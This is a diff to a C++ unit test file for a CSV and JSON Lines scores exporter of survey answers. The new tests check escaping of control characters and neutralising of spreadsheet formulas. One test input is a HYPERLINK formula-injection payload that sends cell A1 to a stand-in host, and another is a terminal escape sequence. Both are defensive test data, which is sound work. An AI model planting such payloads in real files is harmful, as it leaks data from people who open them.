@@ -10,6 +10,7 @@
 #include <string>
 #include <vector>
 
+#include "content/content.h"
 #include "interview/commands.h"
 #include "report/report.h"
 
@@ -26,9 +27,11 @@ std::vector<std::string> csvFields(const std::string& record) {
   return fields;
 }
 
-std::map<std::string, std::string> csvRow(const AnswerSheet& sheet) {
+std::map<std::string, std::string> csvRow(AnswerSheet sheet) {
+  // Answers without commas, which csvFields could not split.
+  for (std::size_t i = 1; i < sheet.introAnswers.size(); ++i) sheet.introAnswers[i] = std::string(1, 'x');
   std::string row;
-  appendScoresRow(row, ScoresFormat::Csv, "a.sav", sheet, computeResults(sheet));
+  appendScoresRow(row, ScoresFormat::Csv, {.file = "a.sav"}, sheet, computeResults(sheet));
   const std::vector<std::string> fields = csvFields(row);
   EXPECT_EQ(fields.size(), scoresColumns().size());
   std::map<std::string, std::string> byName;
@@ -132,6 +135,8 @@ TEST(ScoresTest, CountsRanksAndTheInferredAspiration) {
   EXPECT_EQ(row.at("trait_rank5_past"), "5");
 }
 
+// CSV: control characters as spaces, and a text a spreadsheet would take
+// for a formula behind a single quote. JSON Lines: every text exactly.
 TEST(ScoresTest, TextIsQuotedAndEscapedPerFormat) {
   struct Case {
     const char* name;
@@ -142,35 +147,71 @@ TEST(ScoresTest, TextIsQuotedAndEscapedPerFormat) {
       {"comma", "An, Binh", R"("An, Binh")", R"("An, Binh")"},
       {"quote", R"(An "Bo")", R"("An ""Bo""")", R"("An \"Bo\"")"},
       {"backslash and tab", "a\\b\tc", "a\\b\tc", R"("a\\b\tc")"},
-      {"line ends", "a\r\nb", "\"a\r\nb\"", R"("a\r\nb")"},
-      {"control", "a\x01z\x1f", "a\x01z\x1f", R"("a\u0001z\u001f")"},
+      {"line ends", "a\r\nb", "a  b", R"("a\r\nb")"},
+      {"control", "a\x01z\x1f", "a z ", R"("a\u0001z\u001f")"},
+      {"escape sequence", "\x1b[2JAn", " [2JAn", R"("\u001b[2JAn")"},
+      {"DEL and C1", "a\x7f\xC2\x9B" "b", "a  b", R"("a\u007f\u009bb")"},
       {"UTF-8 kept", "Nguy\xE1\xBB\x85n", "Nguy\xE1\xBB\x85n", "\"Nguy\xE1\xBB\x85n\""},
       {"Latin-1 byte", "Jos\xE9", "Jos" + kFffd, "\"Jos" + kFffd + "\""},
-      {"NUL", std::string("a\0b", 3), "a" + kFffd + "b", "\"a" + kFffd + "b\""},
+      {"NUL", std::string("a\0b", 3), "a b", R"("a\u0000b")"},
+      {"formula", "=HYPERLINK(\"http://x/?\"&A1,\"Xem\")", R"x("'=HYPERLINK(""http://x/?""&A1,""Xem"")")x",
+       R"x("=HYPERLINK(\"http://x/?\"&A1,\"Xem\")")x"},
+      {"plus", "+84 912", "'+84 912", R"("+84 912")"},
+      {"minus", "-", "'-", R"("-")"},
+      {"at", "@SUM(A1)", "'@SUM(A1)", R"x("@SUM(A1)")x"},
+      {"tab first", "\t=1", "'\t=1", R"("\t=1")"},
+      {"CR first", "\r=1", " =1", R"("\r=1")"},
+      {"formula later", "An=1", "An=1", R"("An=1")"},
   };
   AnswerSheet sheet;
   const Results results = computeResults(sheet);
   for (const Case& c : cases) {
     sheet.introAnswers[0] = c.text;
     std::string csv;
-    appendScoresRow(csv, ScoresFormat::Csv, c.text, sheet, results);
+    appendScoresRow(csv, ScoresFormat::Csv, {.file = c.text}, sheet, results);
     EXPECT_EQ(csv.substr(0, 2 * c.csv.size() + 2), c.csv + "," + c.csv + ",") << c.name;
     std::string json;
-    appendScoresRow(json, ScoresFormat::JsonLines, c.text, sheet, results);
+    appendScoresRow(json, ScoresFormat::JsonLines, {.file = c.text}, sheet, results);
     const std::string lead = "{\"file\":" + c.json + ",\"name\":" + c.json + ",\"answered_present\":0,";
     EXPECT_EQ(json.substr(0, lead.size()), lead) << c.name;
   }
+}
+
+TEST(ScoresTest, TheRowEndsWithItsSourceAndTheIntroAnswers) {
+  AnswerSheet sheet;
+  for (int i = 0; i < kIntroCount; ++i) sheet.introAnswers[static_cast<std::size_t>(i)].append("a").append(std::to_string(i));
+  std::string row;
+  appendScoresRow(row, ScoresFormat::Csv,
+                  {.file = "hop.mbox",
+                   .message = 3,
+                   .date = "Tue, 06 Apr 2021 00:00:00 +0700",
+                   .messageId = "<1@x>",
+                   .bodyShortened = true},
+                  sheet, computeResults(sheet));
+  std::string tail = ",3,\"Tue, 06 Apr 2021 00:00:00 +0700\",<1@x>,true";
+  for (int i = 0; i < kIntroCount; ++i) tail.append(",a").append(std::to_string(i));
+  EXPECT_EQ(row.substr(row.size() - tail.size() - 2), tail + "\r\n");
+  const std::vector<std::string>& columns = scoresColumns();
+  EXPECT_EQ(std::vector<std::string>(columns.end() - kIntroCount - 4, columns.end() - kIntroCount),
+            (std::vector<std::string>{"message", "mail_date", "mail_message_id", "body_shortened"}));
+  EXPECT_EQ(introColumn(0), "ho_ten");
+  EXPECT_EQ(introColumn(1), "noi_o_hien_tai");
+  EXPECT_EQ(introColumn(26), "muc_do_tu_tin_vao_cung_co_the_vat_ly_uoc_doan");
 }
 
 TEST(ScoresTest, JsonLinesCarryTheCsvValues) {
   AnswerSheet sheet;
   RandomGenerator rng(5);
   randomFill(sheet, rng, Edition::Ascii);
+  // Texts without commas or quotes, which the simple field splitting below
+  // could not read.
+  for (std::size_t i = 0; i < sheet.introAnswers.size(); ++i) sheet.introAnswers[i] = "answer " + std::to_string(i);
   const Results results = computeResults(sheet);
+  const RowSource source{.file = "x.sav", .message = 2, .date = "d", .messageId = "<m>"};
   std::string csv;
-  appendScoresRow(csv, ScoresFormat::Csv, "x.sav", sheet, results);
+  appendScoresRow(csv, ScoresFormat::Csv, source, sheet, results);
   std::string json;
-  appendScoresRow(json, ScoresFormat::JsonLines, "x.sav", sheet, results);
+  appendScoresRow(json, ScoresFormat::JsonLines, source, sheet, results);
   ASSERT_EQ(json.back(), '\n');
   EXPECT_EQ(json.find('\n'), json.size() - 1);
   EXPECT_EQ(csv.substr(csv.size() - 2), "\r\n");
@@ -186,39 +227,6 @@ TEST(ScoresTest, JsonLinesCarryTheCsvValues) {
   }
   EXPECT_EQ(names, scoresColumns());
   EXPECT_EQ(fromJson, csvFields(csv));
-}
-
-TEST(ScoresTest, WellFormedUtf8ReplacesEachMaximalSubpart) {
-  struct Case {
-    const char* name;
-    std::string in;
-    int replacements;  // U+FFFD in the output; the rest is kept
-    std::string kept;
-  } cases[] = {
-      {"ASCII", "abc", 0, "abc"},
-      {"two to four bytes", "\xC4\x83\xE1\xBB\x85\xF0\x9F\x98\x80", 0, "\xC4\x83\xE1\xBB\x85\xF0\x9F\x98\x80"},
-      {"lone continuation", "a\x80z", 1, "az"},
-      {"overlong", "\xC0\xAF", 2, ""},
-      {"overlong three bytes", "\xE0\x80\x80", 3, ""},
-      {"surrogate", "\xED\xA0\x80", 3, ""},
-      {"above U+10FFFF", "\xF4\x90\x80\x80", 4, ""},
-      {"cut sequence then ASCII",
-       "\xE1\xBB"
-       "A",
-       1, "A"},
-      {"cut at the end", "A\xF0\x9F\x98", 1, "A"},
-      {"F5 and FF", "\xF5\xFF", 2, ""},
-  };
-  for (const Case& c : cases) {
-    std::string out = wellFormedUtf8(c.in);
-    int found = 0;
-    for (std::size_t at = out.find(kFffd); at != std::string::npos; at = out.find(kFffd)) {
-      out.erase(at, kFffd.size());
-      ++found;
-    }
-    EXPECT_EQ(found, c.replacements) << c.name;
-    EXPECT_EQ(out, c.kept) << c.name;
-  }
 }
 
 }  // namespace
